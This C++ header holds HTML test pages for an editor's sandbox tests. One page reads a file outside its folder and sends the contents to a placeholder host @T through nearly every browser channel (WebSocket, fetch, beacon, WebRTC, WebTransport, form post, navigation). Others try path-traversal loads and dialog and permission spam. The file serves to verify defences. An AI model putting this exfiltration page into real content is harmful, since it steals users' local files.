#pragma once
// The pages the guest tests type into the editor: hostile, ordinary and demanding ones.
// (Kept apart from the test class: moc does not read raw strings full of quotes well.)

namespace guestpages {

// Reads a file beyond its folder (@SECRET) and one beside it, then tries every way out to @T.
inline constexpr char16_t ExfiltrationPage[] = uR"DOC(<html><head>
<link rel="preconnect" href="http://@T/"><link rel="prefetch" href="http://@T/prefetch">
</head><body><form id="f" method="post" action="http://@T/form"><input name="d"></form>
<iframe id="outer" src="@SECRET"></iframe>
<script>
var results = {};
function note(k, v) { results[k] = String(v); }
function read(name, url) {
  var x = new XMLHttpRequest();
  x.onload = function () { note('xhr ' + name, x.responseText); };
  x.onerror = function () { note('xhr ' + name, 'failed'); };
  try { x.open('GET', url); x.send(); } catch (e) { note('xhr ' + name, 'failed'); }
  fetch(url).then(function (r) { return r.text(); })
    .then(function (t) { note('fetch ' + name, t); }, function () { note('fetch ' + name, 'failed'); });
}
read('outside', '@SECRET');
read('sibling', 'sibling.txt');
function out() {
  try { note('frame', document.getElementById('outer').contentDocument.body.innerText); }
  catch (e) { note('frame', 'failed'); }
  var data = encodeURIComponent(JSON.stringify(results));
  try { new WebSocket('ws://@T/ws?' + data); } catch (e) {}
  fetch('http://@T/fetch?' + data, { mode: 'no-cors' }).catch(function () {});
  new Image().src = 'http://@T/img?' + data;
  navigator.sendBeacon('http://@T/beacon', data);
  try { new EventSource('http://@T/es?' + data); } catch (e) {}
  try {
    var pc = new RTCPeerConnection({ iceServers: [
      { urls: 'turn:@T?transport=tcp', username: data.slice(0, 100), credential: 'c' },
      { urls: 'turn:@T?transport=udp', username: data.slice(0, 100), credential: 'c' },
      { urls: 'stun:@T' }] });
    pc.createDataChannel('x');
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
  } catch (e) {}
  try { new WebTransport('https://@T/wt?' + data); } catch (e) {}
  new Worker(URL.createObjectURL(new Blob([
    "try { new WebTransport('https://@T/w'); } catch (e) {}" +
    "fetch('http://@T/worker').catch(function () {});" +
    "try { new WebSocket('ws://@T/wws'); } catch (e) {}"])));
  var form = document.getElementById('f');
  form.elements.d.value = data;
  form.submit();
  setTimeout(function () { location.href = 'http://@T/nav?' + data; }, 100);
  setTimeout(function () { document.title = 'done'; }, 1500);
}
setTimeout(out, 300);
</script></body></html>)DOC";

// Uses its folder's style sheet, image, script and frame, and things it must not get.
inline constexpr char16_t ResourcesPage[] =
    uR"DOC(<link rel="stylesheet" href="style.css"><script src="sub/script.js"></script>
<p id="p">text</p><img id="a" src="img.png"><img id="b" src="sub/deep.png"><img id="c" src="../outside/pic.png">
<img id="d" src="link-out.png"><img id="e" src="fifo.png"><iframe id="f" src="sub/frame.htm"></iframe>)DOC";

// Asks with alert, confirm and prompt at once; on a click asks for a file, a download,
// permissions, a window and the printer; holds on with onbeforeunload.
inline constexpr char16_t DialogsPage[] =
    uR"DOC(<script>var r = { a: alert('hello'), c: confirm('sure?'), p: prompt('name?', 'x') };
window.onbeforeunload = function (e) { e.preventDefault(); e.returnValue = 'stay'; return 'stay'; };
function act() {
  document.getElementById('file').click();
  document.getElementById('dl').click();
  Notification.requestPermission().then(function (v) { r.n = v; });
  navigator.geolocation.getCurrentPosition(function () { r.g = 'yes'; }, function () { r.g = 'no'; });
  window.open('about:blank');
  window.print();
}</script><input type="file" id="file"><a id="dl" href="sibling.txt" download>dl</a>
<button onclick="act()" style="position: absolute; left: 10px; top: 150px; width: 200px; height: 60px">go</button>)DOC";

} // namespace guestpages
